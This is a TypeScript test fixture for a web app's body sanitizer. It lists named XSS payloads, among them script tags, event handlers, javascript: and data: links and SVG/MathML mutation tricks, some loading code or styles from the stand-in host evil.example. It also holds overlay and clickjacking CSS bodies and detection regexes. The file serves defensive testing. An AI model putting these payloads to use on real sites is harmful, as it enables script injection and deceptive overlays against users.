// Hostile bodies for the tests of the body component: the well-known classes of script injection,
// and bodies that try to lie over the app's own controls. Every payload that could run sets
// window.__xss, so a test can tell whether anything ran.

export const SCRIPT_VECTORS: readonly (readonly [string, string])[] = [
  ['a script element', '<script>window.__xss=1</script>'],
  ['a script with a source', '<script src="https://evil.example/x.js"></script>'],
  ['a script split by a comment', '<scr<!-- -->ipt>window.__xss=1</scr<!-- -->ipt>'],
  ['an upper-case script', '<SCRIPT>window.__xss=1</SCRIPT>'],
  ['an image error handler', '<img src=x onerror="window.__xss=1">'],
  ['a handler without quotes', '<img src=x onerror=window.__xss=1>'],
  ['a handler after a slash', '<img/src=x/onerror=window.__xss=1>'],
  ['a body load handler', '<body onload="window.__xss=1">'],
  ['a mouse-over handler', '<p onmouseover="window.__xss=1">move</p>'],
  ['a focus handler with autofocus', '<div tabindex=0 autofocus onfocus="window.__xss=1">f</div>'],
  ['an animation handler', '<p style="animation-name:x" onanimationstart="window.__xss=1">a</p>'],
  ['a javascript link', '<a href="javascript:window.__xss=1">go</a>'],
  ['a javascript link with entities', '<a href="jav&#x09;ascript:window.__xss=1">go</a>'],
  ['a javascript link in mixed case', '<a href="JaVaScRiPt:window.__xss=1">go</a>'],
  ['a javascript link with leading blanks', '<a href="  javascript:window.__xss=1">go</a>'],
  ['a vbscript link', '<a href="vbscript:msgbox(1)">go</a>'],
  ['a data link to HTML', '<a href="data:text/html,<script>window.__xss=1</script>">go</a>'],
  [
    'a data link in base64',
    '<a href="data:text/html;base64,PHNjcmlwdD53aW5kb3cuX194c3M9MTwvc2NyaXB0Pg==">go</a>',
  ],
  ['an svg with a script', '<svg><script>window.__xss=1</script></svg>'],
  ['an svg load handler', '<svg onload="window.__xss=1"></svg>'],
  ['an svg link', '<svg><a xlink:href="javascript:window.__xss=1"><text>t</text></a></svg>'],
  [
    'an svg animation of a link',
    '<svg><a><animate attributeName=href values=javascript:window.__xss=1 /><text>t</text></a></svg>',
  ],
  ['svg mutation through style', '<svg></p><style><a id="</style><img src=1 onerror=window.__xss=1>">'],
  ['math mutation through mglyph', '<math><mtext><table><mglyph><style><img src=x onerror=window.__xss=1>'],
  [
    'math mutation through a comment',
    '<math><mi><a><style><!--</style><img src=x onerror=window.__xss=1>--></style>',
  ],
  ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=window.__xss=1>">'],
  ['template mutation', '<template><img src=x onerror="window.__xss=1"></template>'],
  ['an iframe with srcdoc', '<iframe srcdoc="<script>parent.__xss=1</script>"></iframe>'],
  ['an iframe to javascript', '<iframe src="javascript:parent.__xss=1"></iframe>'],
  ['an object with data', '<object data="javascript:window.__xss=1"></object>'],
  ['an embed', '<embed src="data:text/html,<script>window.__xss=1</script>">'],
  [
    'a form with a script action',
    '<form action="javascript:window.__xss=1"><input type=submit value=提交></form>',
  ],
  ['a button with a form action', '<button formaction="javascript:window.__xss=1">按</button>'],
  ['an input with a handler', '<input autofocus onfocus="window.__xss=1">'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:window.__xss=1">'],
  ['a base element', '<base href="javascript:window.__xss=1//"><a href="x">rel</a>'],
  ['a link element', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['a style expression', '<p style="width:expression(window.__xss=1)">e</p>'],
  ['a style binding', '<p style="-moz-binding:url(https://evil.example/x.xml#x)">b</p>'],
  ['a style url to javascript', '<p style="background:url(javascript:window.__xss=1)">u</p>'],
  ['a style sheet with an import', '<style>@import "https://evil.example/x.css";</style><p>s</p>'],
  ['a video error handler', '<video><source onerror="window.__xss=1"></video>'],
  ['an audio with a source', '<audio src=x onerror="window.__xss=1"></audio>'],
  ['details opened by a handler', '<details open ontoggle="window.__xss=1"><summary>s</summary></details>'],
  ['a marquee start handler', '<marquee onstart="window.__xss=1">m</marquee>'],
  ['an area to javascript', '<map name=m><area href="javascript:window.__xss=1" shape=default></map>'],
  ['a handler behind a broken attribute', '<img src="x" alt="a"onerror="window.__xss=1">'],
  ['a clobbering form name', '<img name="getElementById"><form name="cookie"></form>'],
];

/**
 * Pairs of a case name and a body, as above, but these carry no script: they cover, move or
 * outsize things beyond their own box, or borrow the app's classes and ids. Two hide the property
 * name. In 'posi\\tion' the source's double backslash is a single one in the string, and CSS reads
 * an escaped t as plain t, giving position; the comment inside the other name is there to defeat a
 * plain text search. The two patterns below do not describe every case: font-size:400px matches
 * neither, and the popover and the dialog use no style at all.
 */
export const OVERLAY_VECTORS: readonly (readonly [string, string])[] = [
  [
    'a fixed cover with a link',
    '<div style="position:fixed;inset:0;z-index:9999;background:#fff"><a href="https://evil.example">点我</a></div>',
  ],
  ['an absolute cover', '<div style="position:absolute;top:0;left:0;width:100vw;height:100vh">盖</div>'],
  ['a sticky bar', '<div style="position:sticky;top:0;z-index:10">粘</div>'],
  ['a transform out of the box', '<p style="transform:translateY(-400px)">移</p>'],
  ['a negative margin', '<p style="margin-top:-500px;margin:-10px 0 0 0">上</p>'],
  ['viewport sizes', '<div style="width:100vw;height:100vh;font-size:20vmax">大</div>'],
  ['a huge font', '<p style="font-size:400px">巨</p>'],
  ['a computed size', '<p style="font-size:calc(100vh)">算</p>'],
  ['an important position', '<p style="position:relative !important;top:-300px">重</p>'],
  ['an escaped property', '<p style="posi\\tion:fixed">义</p>'],
  ['a property hidden by a comment', '<p style="posi/**/tion:fixed;z-index:99">注</p>'],
  ['a class of the app', '<div class="app-bar ion-page">类</div>'],
  ['an id of the app', '<div id="root">号</div>'],
  ['a popover', '<div popover id="p">弹</div>'],
  ['an open dialog', '<dialog open>框</dialog>'],
  [
    'a style sheet that moves the app',
    '<style>.app-back{display:none}body{transform:scale(0)}</style><p>样</p>',
  ],
  ['a linked style sheet', '<link rel="stylesheet" href="https://evil.example/cover.css"><p>链</p>'],
  ['an outline far out', '<p style="outline:9999px solid red;box-shadow:0 0 0 9999px red">框</p>'],
  ['a clip path and filter', '<p style="clip-path:inset(0);filter:blur(0);will-change:transform">滤</p>'],
];

/** Properties that place or size a box, or paint outside it: none may stay in a body. */
export const PLACING_PROPERTIES =
  /^(position|z-index|transform|translate|scale|rotate|inset|top|left|bottom|right|width|height|outline|box-shadow|clip-path|filter|will-change|animation.*|-moz-binding|behavior)$/;

/** Values that reach beyond the body: negative, tied to the viewport, computed, fetched or forced. */
export const ESCAPING_VALUES = /-\d|-\.\d|\dv(w|h|min|max)\b|calc|url|expression|!/;
